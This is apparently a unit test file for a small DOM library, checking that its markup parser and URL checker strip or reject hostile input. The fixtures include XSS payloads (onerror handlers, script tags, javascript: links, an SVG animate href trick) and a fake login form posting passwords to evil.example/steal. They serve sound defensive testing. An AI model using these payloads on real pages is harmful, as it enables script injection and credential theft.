import '../index.ts';
import { elementSet, asElementSet } from './ElementSet.ts';
import { createElement, setterOf } from './createElement.ts';
import { eventGuid, swapStyles } from './domUtils.ts';
import { bindEvent, boundCount, unbindAllEvents, unbindEvent } from './events.ts';
import { isSafeAddress } from './markup.ts';

const divs = (n: number) => Array.from({ length: n }, (_, i) => Object.assign(document.createElement('div'), { id: `d${i}` }));

describe('ElementSet', () => {
  it('ranges, walks in order and builds children element after element', () => {
    const set = elementSet(divs(4));
    expect(Array.from({ length: 2 }, (_, i) => set.range(1, 3)[i]!.id)).toEqual(['d1', 'd2']);
    const seen: string[] = [];
    expect(set.each(function (i) {
      seen.push(`${this.id}:${i}`);
    })).toBe(set);
    expect(seen).toEqual(['d0:0', 'd1:1', 'd2:2', 'd3:3']);
    const box = elementSet.el('div');
    box.el('span');
    box.el('span').text('second');
    expect(box[0]!.innerHTML).toBe('<span></span><span>second</span>');
    const list = divs(2);
    expect(asElementSet(list)).toBe(list);
    expect(typeof (list as any).addClass).toBe('function');
    expect((list as any).__zanS__).toBe(1);
  });

  it('parses markup inertly, in the wrapper its first tag needs, without scripts or handlers', () => {
    const row = elementSet.parse('<tr><td>a</td></tr>');
    expect(row[0]!.tagName).toBe('TR');
    expect(row[0]!.parentNode).toBeNull();
    const hostile = elementSet.parse('<div><img src="x.png" onerror="window.hit=1"><script>window.hit=2</script><a href="javascript:alert(1)">x</a><a href="https://example.com">ok</a></div>');
    const html = hostile[0]!.outerHTML;
    expect(html).not.toMatch(/onerror|script|javascript:/i);
    expect(html).toContain('https://example.com');
    const box = elementSet.el('div').html('<b onclick="x()">bold</b>');
    expect(box[0]!.innerHTML).toBe('<b>bold</b>');
  });

  it.each([
    ['<svg><a><animate attributeName="href" values="javascript:alert(1)"></animate><text y="20">Press</text></a></svg><p>after</p>', /svg|animate|javascript/i],
    ['<form action="https://evil.example/steal"><input type="password" name="pw"><button>Log in</button></form><p>after</p>', /form|input|password|evil/i],
    ['<p style="color:red">after<iframe src="https://evil.example"></iframe><object data="x.swf"></object></p>', /iframe|object|evil/i],
  ])('keeps only what its allow-list names: %s', (payload, banned) => {
    const box = elementSet.el('div').html(payload);
    const html = box[0]!.innerHTML;
    expect(html).not.toMatch(banned);
    expect(box[0]!.textContent).toContain('after');
  });

  it('writes only declared, writable members', () => {
    const set = elementSet.el('input');
    set.prop('value', 'typed').prop('__proto__', {}).prop('focus', 'x').prop('onclick', 'alert(1)').prop('madeUp', 1);
    const input = set[0] as HTMLInputElement;
    expect(input.value).toBe('typed');
    expect(typeof input.focus).toBe('function');
    expect(input.onclick).toBeNull();
    expect((input as any).madeUp).toBeUndefined();
    const setName = setterOf('value', (n: unknown) => `v${String(n)}`);
    setName.call(input, 2);
    expect(input.value).toBe('v2');
  });

  it('makes namespaced elements', () => {
    expect(createElement('svg:polygon').namespaceURI).toBe('http://www.w3.org/2000/svg');
    expect(createElement('svg').localName).toBe('svg');
    expect(createElement('div').namespaceURI).toBe('http://www.w3.org/1999/xhtml');
  });
});

describe('element operations', () => {
  it('gives event guids once and swaps styles back, unset ones included', () => {
    const a = {};
    const b = {};
    const ga = eventGuid(a);
    expect(eventGuid(b)).toBe(ga + 1);
    expect(eventGuid(a)).toBe(ga);
    const el = document.createElement('div');
    el.style.position = 'relative';
    const result = swapStyles(el, { position: 'absolute', visibility: 'hidden' }, function () {
      return `${this.style.position}/${this.style.visibility}`;
    });
    expect(result).toBe('absolute/hidden');
    expect([el.style.position, el.style.visibility]).toEqual(['relative', '']);
  });
});

describe('event binding', () => {
  it('binds tap starts to pointer events and unbinds them whole', () => {
    const el = document.createElement('div');
    const add = vi.spyOn(el, 'addEventListener');
    const remove = vi.spyOn(el, 'removeEventListener');
    const calls: string[] = [];
    const handler = function (this: Element, e: Event & { _type?: string }) {
      calls.push(`${this === el}:${e._type}`);
    };
    bindEvent(el, 'tapstart', handler);
    bindEvent(el, 'tapstart', handler);
    expect(add.mock.calls.map((c) => c[0])).toEqual([typeof PointerEvent === 'function' || 'onpointerdown' in window ? 'pointerdown' : 'mousedown']);
    el.dispatchEvent(new Event(add.mock.calls[0]![0] as string));
    expect(calls).toEqual(['true:tapstart']);
    unbindEvent(el, 'tapstart', handler);
    expect(remove).toHaveBeenCalledTimes(1);
    expect(boundCount(el)).toBe(0);
  });

  it('makes one tap of a press and release, and a double tap of two', () => {
    const el = document.createElement('div');
    const taps: string[] = [];
    const onTap = (e: Event & { _type?: string }) => taps.push(e._type!);
    bindEvent(el, 'tap', onTap);
    bindEvent(el, 'doubletap', onTap);
    const down = typeof PointerEvent === 'function' || 'onpointerdown' in window ? 'pointerdown' : 'mousedown';
    const up = down === 'pointerdown' ? 'pointerup' : 'mouseup';
    const press = (x: number) => {
      for (const type of [down, up]) {
        const e = new MouseEvent(type, { bubbles: true });
        Object.defineProperty(e, 'pageX', { value: x });
        Object.defineProperty(e, 'pageY', { value: 10 });
        el.dispatchEvent(e);
      }
    };
    press(10);
    press(12);
    expect(taps).toEqual(['tap', 'tap', 'doubletap']);
    unbindAllEvents(el);
    press(10);
    expect(taps).toHaveLength(3);
    expect(boundCount(el)).toBe(0);
  });
});

describe('addresses the engine lets through', () => {
  it.each([
    ['files/large/10.jpg', true],
    ['https://example.org/a.jpg', true],
    ['data:image/png;base64,iVBORw0KGgo=', true],
    ['data:text/html,<script>1</script>', false],
    ['javascript:alert(1)', false],
    // The host page's own object addresses (the pictures it decrypted), not another origin's.
    [`blob:${location.origin}/2b3f0e4c-0000-4000-8000-000000000000`, true],
    ['blob:https://elsewhere.example/2b3f0e4c-0000-4000-8000-000000000000', false],
    ['blob:not an address', false],
  ])('%s: %s', (address, safe) => {
    expect(isSafeAddress(address)).toBe(safe);
  });
});
